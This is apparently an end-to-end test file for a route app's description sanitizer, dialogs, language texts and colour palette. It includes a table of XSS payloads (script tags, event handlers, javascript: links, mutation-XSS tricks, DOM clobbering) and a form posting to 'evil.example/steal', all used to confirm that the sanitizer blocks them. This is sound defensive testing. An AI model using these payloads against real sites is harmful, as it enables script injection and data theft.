// The shared services of both screens in real Chromium: descriptions through the sanitizer (a
// table of hostile ones, each of which must run nothing and change nothing outside its view), route
// folder images through the real file storage, the question dialog over its veil, and the static
// texts of both languages. The page (e2e/foundation.html) is served by a Vite dev server started here.

import { readFileSync } from "node:fs";
import { resolve } from "node:path";
import type { BrowserContext, Page } from "playwright-core";
import { beforeEach, describe, expect, it } from "vitest";
import { phoneContext, screenshot } from "./browser.ts";
import type {} from "./foundation.page.ts";
import { collectProblems, sanitizerProbe } from "./pageHelpers.ts";
import { devPagesForFile } from "./testPhone.ts";

const root = resolve(import.meta.dirname, "..");

/**
 * Its browser and base address are read only inside the hook and the tests below, not while this
 * file is being loaded.
 */
const dev = devPagesForFile();
let context: BrowserContext;
let page: Page;
let pageErrors: string[];
/**
 * Addresses the page asked for outside the test server. The request listener notes them even
 * though the route below aborts the requests, so an attempt counts as much as a success.
 */
let foreignRequests: string[];
let jsDialogs: string[];

// Each test gets a new context and page, because answers, opened links and colour changes pile up
// in arrays of the page itself and the tests compare them whole. The optional call covers the
// first run, when context is still undefined despite its type.
beforeEach(async () => {
  await context?.close();
  context = await phoneContext(dev.browser, dev.baseUrl);
  page = await context.newPage();
  pageErrors = [];
  foreignRequests = [];
  jsDialogs = [];
  // The listeners go on before the page is opened, so that trouble during loading is collected
  // too. The arrays were replaced just above, so a late event of the closed page lands in the old
  // ones.
  collectProblems(page, pageErrors, sanitizerProbe);
  // A page with a dialog listener stands still until the dialog is answered. Dismissing it lets
  // the test run on, and the kept message makes it fail at the end.
  page.on("dialog", (d) => {
    jsDialogs.push(d.message());
    void d.dismiss();
  });
  page.on("request", (r) => {
    // blob: and data: addresses are served from within the browser and never reach a host. A
    // relative source such as "x" resolves to the test server and so is not foreign either.
    if (!r.url().startsWith(dev.baseUrl) && !r.url().startsWith("blob:") && !r.url().startsWith("data:")) {
      foreignRequests.push(r.url());
    }
  });
  // Nothing beyond the test server is ever reached.
  await context.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => route.abort());
  await page.goto("e2e/foundation.html");
  // The page sets window.foundation at once, but its methods work only after the platform and the
  // sanitizer have loaded. Before that the inner api is null and a call to show would throw.
  await page.evaluate(() => window.foundation.ready);
});

/** Waits until every image of the page has loaded or failed, and two frames have passed. */
async function settled(): Promise<void> {
  await page.evaluate(async () => {
    // decode() rejects for an image that cannot be loaded, which is the normal case for many
    // hostile rows. The catch turns that into a plain end, so one broken image does not cut the
    // wait short for the others.
    await Promise.all(Array.from(document.images).map((i) => i.decode().catch(() => undefined)));
    // The outer callback runs before the next paint and the inner one a frame later, so style and
    // layout changes made so far have taken effect by then.
    await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
  });
}

/**
 * A snapshot of what lies around the view, compared before and after a description is shown. The
 * markup of the two neighbours shows edits to them, the child counts show elements that ended up
 * in body or head, and the address shows a navigation.
 */
const outsideState = () =>
  page.evaluate(() => ({
    top: document.getElementById("outside-top")!.outerHTML,
    bottom: document.getElementById("outside-bottom")!.outerHTML,
    bodyChildren: document.body.children.length,
    title: document.title,
    href: location.href,
    headChildren: document.head.children.length,
  }));

describe("hostile descriptions in a real browser", () => {
  // Each row is a name and a description. Payloads that run code mostly set window.__pwned, from
  // inside a frame through parent, while others would show up as a dialog, a foreign request or a
  // forbidden element. Each row also holds the harmless text "ok", to tell cleaning from dropping
  // everything.
  const hostile: Array<[string, string]> = [
    ["a script", "<script>window.__pwned = 'script'</script>ok"],
    ["an image error handler", "<img src=x onerror=\"window.__pwned = 'img'\">ok"],
    ["an svg load handler", "<svg><animate onbegin=\"window.__pwned='svg'\" attributeName=x dur=1s>ok"],
    ["a body handler", "<body onload=\"window.__pwned='body'\">ok"],
    ["a details toggle", "<details open ontoggle=\"window.__pwned='details'\">ok</details>"],
    ["a javascript: link", "<a href=\"javascript:window.__pwned='href'\" id=l>ok</a>"],
    ["a javascript: bracket link", "[url=javascript:window.__pwned='bb']ok[/url]"],
    ["a data: link", '<a href="data:text/html,<script>parent.__pwned=1</script>">ok</a>'],
    [
      "a form",
      '<form action="https://evil.example/steal"><input name=p autofocus onfocus="window.__pwned=\'form\'">ok</form>',
    ],
    ["an iframe", '<iframe src="https://evil.example/" onload="window.__pwned=\'iframe\'"></iframe>ok'],
    ["an srcdoc frame", "<iframe srcdoc=\"<script>parent.__pwned='srcdoc'</script>\"></iframe>ok"],
    ["an object", '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">ok'],
    ["a style sheet", "<style>body{display:none} #outside-top{color:red}</style>ok"],
    ["a link to a style sheet", '<link rel=stylesheet href="https://evil.example/x.css">ok'],
    ["a covering style", '<div style="position:fixed;inset:0;z-index:99999;background:#000">ok</div>'],
    ["a transform that moves out", '<div style="transform:translateY(-200px);margin-top:-500px">ok</div>'],
    ["a style with a url", '<p style="background:url(https://evil.example/t.gif)">ok</p>'],
    ["a foreign image", '<img src="https://evil.example/t.gif">ok'],
    ["a foreign image set", '<img srcset="https://evil.example/t.gif 1x">ok'],
    [
      "a foreign video",
      '<video src="https://evil.example/v.mp4" autoplay poster="https://evil.example/p.jpg"></video>ok',
    ],
    ["a foreign bracket image", "[img]https://evil.example/x.jpg[/img][img]//evil.example/y.jpg[/img]ok"],
    ["a climbing bracket image", "[img]../../../evil.jpg[/img][video]..%2f..%2fx.mp4[/video]ok"],
    ["a meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.example">ok'],
    ["a base element", '<base href="https://evil.example/">ok'],
    ["a clobbering id", '<p id="outside-top">ok</p><form name="body"></form>'],
    ["an app class", '<div class="cust-veil">ok</div>'],
    ["a quote in a bracket target", "[url=\" onmouseover=\"window.__pwned='quote']ok[/url]"],
    ["a handler in a bracket label", "[url=x]<img src=x onerror=\"window.__pwned='label'\">[/url]ok"],
    ["a template", "<template><script>window.__pwned='t'</script></template>ok"],
    ["a noscript trick", "<noscript><p title=\"</noscript><img src=x onerror=window.__pwned='ns'>\">ok"],
    ["a math mutation", "<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned='math'>ok"],
    ["an alert", "<img src=x onerror=alert(1)><svg onload=alert(2)>ok"],
  ];

  it.each(hostile)("%s runs nothing and stays in its view", async (_name, res) => {
    const before = await outsideState();
    await page.evaluate((r) => window.foundation.show(r, false), res);
    // Error and load handlers fire only after an image has failed or a frame has passed, so
    // checking at once could miss them.
    await settled();
    // A tap on everything that the view shows.
    await page.evaluate(() => {
      for (const e of Array.from(document.querySelectorAll<HTMLElement>("#view *"))) {
        e.dispatchEvent(new MouseEvent("mouseover", { bubbles: true }));
        e.click();
      }
    });
    // The taps may have started loads or handlers of their own, which need the same time before
    // the checks.
    await settled();

    const found = await page.evaluate(() => {
      const view = document.getElementById("view")!;
      const bad: string[] = [];
      for (const e of Array.from(view.querySelectorAll("*"))) {
        // The computed style also takes in what classes and style sheets bring about, so a
        // borrowed app class is caught as well as an inline style.
        const style = getComputedStyle(e);
        if (style.position === "fixed" || style.position === "absolute")
          bad.push(`${e.tagName} ${style.position}`);
        if (style.transform !== "none") bad.push(`${e.tagName} transform`);
        for (const a of Array.from(e.attributes)) {
          // Only "on" is matched as a beginning, so onerror and ontoggle both count. The other
          // names must match whole: id is reported, data-id is not.
          if (/^on|^href$|^id$|^name$|^srcset$|^srcdoc$|^action$|^poster$/i.test(a.name))
            bad.push(`${e.tagName} ${a.name}`);
          // This is the attribute as written, not the resolved address. A source left as "x" is
          // therefore reported too; it must be a full address on the page's own origin or a blob:
          // one.
          if (a.name === "src" && !a.value.startsWith(location.origin) && !a.value.startsWith("blob:")) {
            bad.push(`${e.tagName} src ${a.value}`);
          }
        }
      }
      // The search covers the whole document, since an element could also land outside the view.
      // The page's own module script and the style elements in its head are left out by the
      // selector.
      const tags = document.querySelectorAll(
        "script:not([type=module]), iframe, object, embed, form, svg, math, template, meta[http-equiv], base, link[rel=stylesheet], body style, noscript",
      );
      for (const t of Array.from(tags)) bad.push(`tag ${t.tagName}`);
      // An unset __pwned is undefined, which would fail toBeNull, so it is turned into null here.
      return { bad, pwned: window.__pwned ?? null, text: view.textContent ?? "" };
    });
    expect(found.pwned).toBeNull();
    expect(found.bad).toEqual([]);
    expect(jsDialogs).toEqual([]);
    expect(pageErrors).toEqual([]);
    expect(foreignRequests).toEqual([]);
    expect(await outsideState()).toEqual(before);
    expect(
      await page.evaluate(() => window.foundation.opened.filter((u) => !u.startsWith("http://"))),
    ).toEqual([]);
    // In the rows with these elements the "ok" can be parsed as part of the element's own content
    // and vanish with it, so its absence proves nothing there. "<svg" has no closing bracket
    // because one row gives the element an attribute.
    if (!/<math>|<noscript>|<svg/.test(res)) expect(found.text).toContain("ok");
  });

  it("keeps the formatting of a description and wires its links", async () => {
    await page.evaluate(() =>
      window.foundation.show(
        "[center][+2]Rondje [b]Veluwe[/b][/+2][/center]Langs &quot;De Hoge Veluwe&quot;<br>[url=www.example.org]Meer[/url] [red]rood[/red]",
        false,
      ),
    );
    // The click and the reading of opened can share one call because the page's open handler adds
    // the address synchronously.
    const shown = await page.evaluate(() => {
      const view = document.getElementById("view")!;
      const center = view.querySelector(".bb-center")!;
      const link = view.querySelector<HTMLElement>(".bb-link")!;
      link.click();
      return {
        align: getComputedStyle(center).textAlign,
        size: getComputedStyle(view.querySelector(".bb-size-15")!).fontSize,
        linkColor: getComputedStyle(link).color,
        red: getComputedStyle(view.querySelector(".bb-red")!).color,
        text: view.textContent,
        opened: window.foundation.opened,
      };
    });
    expect(shown).toEqual({
      align: "center",
      size: "24px",
      linkColor: "rgb(255, 102, 0)",
      red: "rgb(255, 0, 0)",
      text: 'Rondje VeluweLangs "De Hoge Veluwe"Meer rood',
      opened: ["http://www.example.org"],
    });
  });

  it("formats the rest of a description after openings without endings, also in the next paragraph", async () => {
    await page.evaluate(() => window.foundation.show("<p>plain [red][+2]one [b]two</p><p>three</p>", false));
    const looks = await page.evaluate(() => {
      const view = document.getElementById("view")!;
      // Sizes are compared with the view's own, so the expectation holds whatever the base is:
      // 24px over a base of 16px gives x1.5.
      const base = Number.parseFloat(getComputedStyle(view).fontSize);
      const walker = document.createTreeWalker(view, NodeFilter.SHOW_TEXT);
      const out: string[] = [];
      // Walking the text nodes and asking the parent's style shows how each piece really looks,
      // however many elements carry the formatting.
      for (let n = walker.nextNode(); n; n = walker.nextNode()) {
        const style = getComputedStyle(n.parentElement!);
        const size = Number.parseFloat(style.fontSize) / base;
        out.push(`${n.textContent?.trim()}: ${style.color} x${size} ${style.fontWeight}`);
      }
      return out;
    });
    // "plain" stands before the openings and keeps the default look. "two" adds bold to the red
    // and the size, and "three" keeps all of them although the first paragraph has ended.
    expect(looks).toEqual([
      "plain: rgb(0, 0, 0) x1 400",
      "one: rgb(255, 0, 0) x1.5 400",
      "two: rgb(255, 0, 0) x1.5 700",
      "three: rgb(255, 0, 0) x1.5 700",
    ]);
  });

  it("reads an image of a downloaded route from the phone's storage", async () => {
    // The bytes go to the page as a plain array of numbers and are made into a Uint8Array again
    // there.
    const png = [...readFileSync(resolve(root, "public/images/poi/Waypoint-2x.png"))];
    await page.evaluate(async (bytes) => {
      // The file has to be stored before the description is shown, under the route number 412 that
      // the page's show uses for its media.
      await window.foundation.writeFile("412/media/photo.png", new Uint8Array(bytes));
      await window.foundation.show("[img]photo.png[/img][img_autoscale]photo.png[/img_autoscale]", true);
    }, png);
    // Two blob: sources mean that both images were filled from storage and not from the server.
    await page.waitForFunction(() => document.querySelectorAll("#view img[src^='blob:']").length === 2);
    await settled();
    const sizes = await page.evaluate(() =>
      Array.from(document.querySelectorAll<HTMLImageElement>("#view img")).map((i) => [
        i.naturalWidth,
        i.clientWidth,
      ]),
    );
    // The plain image keeps its natural 52 pixels. The autoscaled one has the same natural width
    // but is stretched to over 300 of the screen's 390.
    expect(sizes[0]).toEqual([52, 52]);
    expect(sizes[1][0]).toBe(52);
    expect(sizes[1][1]).toBeGreaterThan(300);
  });

  it("puts the data-connection note on the line right below a downloaded route's video", async () => {
    await page.evaluate(() => window.foundation.show("[video]clip.mp4[/video]Verder", true));
    // A negative gap would mean that the note overlaps the video, and 6 pixels or more that it has
    // drifted away from it.
    const gap = await page.evaluate(() => {
      const video = document.querySelector("#view video")!.getBoundingClientRect();
      const note = document.querySelector("#view .bb-note")!.getBoundingClientRect();
      return Math.round(note.top - video.bottom);
    });
    expect(gap).toBeGreaterThanOrEqual(0);
    expect(gap).toBeLessThan(6);
  });

  it("points an online route's image at the server", async () => {
    await page.evaluate(() => window.foundation.show("[img]photo one.jpg[/img]", false));
    // Reading the attribute is enough here, as the address matters and not whether the image
    // exists. The space in the name must arrive as %20.
    const src = await page.evaluate(() => document.querySelector("#view img")!.getAttribute("src"));
    expect(src).toBe(`${dev.baseUrl}app/routes/412/media/photo%20one.jpg`);
  });
});

describe("the question dialog", () => {
  it("lies over a dimming veil in the middle of the phone and answers only through its buttons", async () => {
    await page.evaluate(() => window.foundation.ask("Tripteller resetten?", "Ja", "Nee"));
    // The veil fades in, so the picture is taken only once it is fully opaque.
    await page.waitForFunction(() => getComputedStyle(document.querySelector(".cust-veil")!).opacity === "1");
    await screenshot(page, "foundation-question");
    const layout = await page.evaluate(() => {
      const veil = document.querySelector(".cust-veil")!.getBoundingClientRect();
      const box = document.querySelector(".cust-dialog")!.getBoundingClientRect();
      const buttons = Array.from(document.querySelectorAll(".cust-dialog-button")).map((b) =>
        b.getBoundingClientRect(),
      );
      return {
        veil: [veil.left, veil.top, veil.width, veil.height],
        veilColor: getComputedStyle(document.querySelector(".cust-veil")!).backgroundColor,
        centre: [Math.round(box.left + box.width / 2), Math.round(box.top + box.height / 2)],
        sideBySide:
          buttons.length === 2 && buttons[0].right <= buttons[1].left && buttons[0].top === buttons[1].top,
        buttonColor: getComputedStyle(document.querySelector(".cust-dialog-button")!).color,
      };
    });
    expect(layout.veil).toEqual([0, 0, 390, 844]);
    expect(layout.veilColor).toBe("rgba(0, 0, 0, 0.4)");
    // The middle of a 390 by 844 screen is 195, 422. One pixel of play allows for rounding when
    // the box has an odd size.
    expect(Math.abs(layout.centre[0] - 195)).toBeLessThanOrEqual(1);
    expect(Math.abs(layout.centre[1] - 422)).toBeLessThanOrEqual(1);
    expect(layout.sideBySide).toBe(true);
    expect(layout.buttonColor).toBe("rgb(255, 102, 0)");

    // The point 10, 10 lies on the veil, well outside the centred box. The list of answers must
    // stay empty, so such a tap counts neither as yes nor as no.
    await page.touchscreen.tap(10, 10);
    expect(await page.evaluate(() => window.foundation.answers)).toEqual([]);
    await page.getByRole("button", { name: "Nee" }).tap();
    expect(await page.evaluate(() => window.foundation.answers)).toEqual([false]);
    expect(await page.locator(".cust-veil").isVisible()).toBe(false);
  });

  it("shows a notice with one button across its width", async () => {
    await page.evaluate(() => window.foundation.notice("Trackloggeheugen is leeg."));
    const widths = await page.evaluate(() => [
      document.querySelector(".cust-dialog")!.getBoundingClientRect().width,
      document.querySelector(".cust-dialog-button")!.getBoundingClientRect().width,
    ]);
    expect(Math.abs(widths[0] - widths[1])).toBeLessThanOrEqual(1);
    await page.getByRole("button", { name: "OK" }).tap();
    // The notice is given a callback that would add to answers, so the empty list shows that its
    // single button reports nothing.
    expect(await page.evaluate(() => window.foundation.answers)).toEqual([]);
  });
});

describe("static texts", () => {
  it("show Dutch until a language is applied, then only the applied language", async () => {
    // The texts of both languages stand in the page at once. A span hidden with display: none has
    // no client rectangles, so the filter leaves those a user can see.
    const visible = () =>
      page.evaluate(() =>
        Array.from(document.querySelectorAll("#outside-top span"))
          .filter((s) => s.getClientRects().length > 0)
          .map((s) => s.textContent),
      );
    expect(await visible()).toEqual(["Instellingen"]);
    await page.evaluate(() => window.foundation.setLang("en"));
    expect(await visible()).toEqual(["Settings"]);
    // Going back checks that the language applied before is hidden again and not just joined by
    // the new one.
    await page.evaluate(() => window.foundation.setLang("nl"));
    expect(await visible()).toEqual(["Instellingen"]);
  });
});

describe("the colour choice", () => {
  it("lays the palette across the settings screen just below the top of the tapped setting", async () => {
    await page.evaluate(() => document.getElementById("settings")!.scrollIntoView());
    // Setting 2 is the track colour on the test page; 1 would be the route colour.
    await page.evaluate(() => window.foundation.selectColor(2));
    const place = await page.evaluate(() => {
      const row = document.querySelector(".palette-row")!.getBoundingClientRect();
      const setting = document.getElementById("track-color")!.getBoundingClientRect();
      return {
        below: row.top - setting.top,
        width: row.width,
        swatches: document.querySelectorAll(".palette-swatch").length,
      };
    });
    // The row's top may lie at most 4 pixels below that of the setting. Both are measured against
    // the viewport, so the scrolling above does not affect the difference.
    expect(place.below).toBeGreaterThanOrEqual(0);
    expect(place.below).toBeLessThanOrEqual(4);
    expect(place.width).toBe(390);
    expect(place.swatches).toBe(11);
    await page.waitForFunction(
      () => getComputedStyle(document.querySelector(".palette-row")!).opacity === "1",
    );
    await screenshot(page, "foundation-palette");
    await page.locator('.palette-swatch[data-color="#f90"]').tap();
    // One tap must give exactly one change, with the setting's number and the colour as written in
    // the palette.
    expect(await page.evaluate(() => window.foundation.colorChanges)).toEqual([[2, "#f90"]]);
    expect(await page.locator(".palette-row").isVisible()).toBe(false);
    // The browser reports the short form #f90 as #ff9900 in decimals: ff is 255, 99 is 153 and 00
    // is 0.
    expect(
      await page.evaluate(
        () => getComputedStyle(document.querySelector("#track-color .swatch")!).backgroundColor,
      ),
    ).toBe("rgb(255, 153, 0)");
  });
});
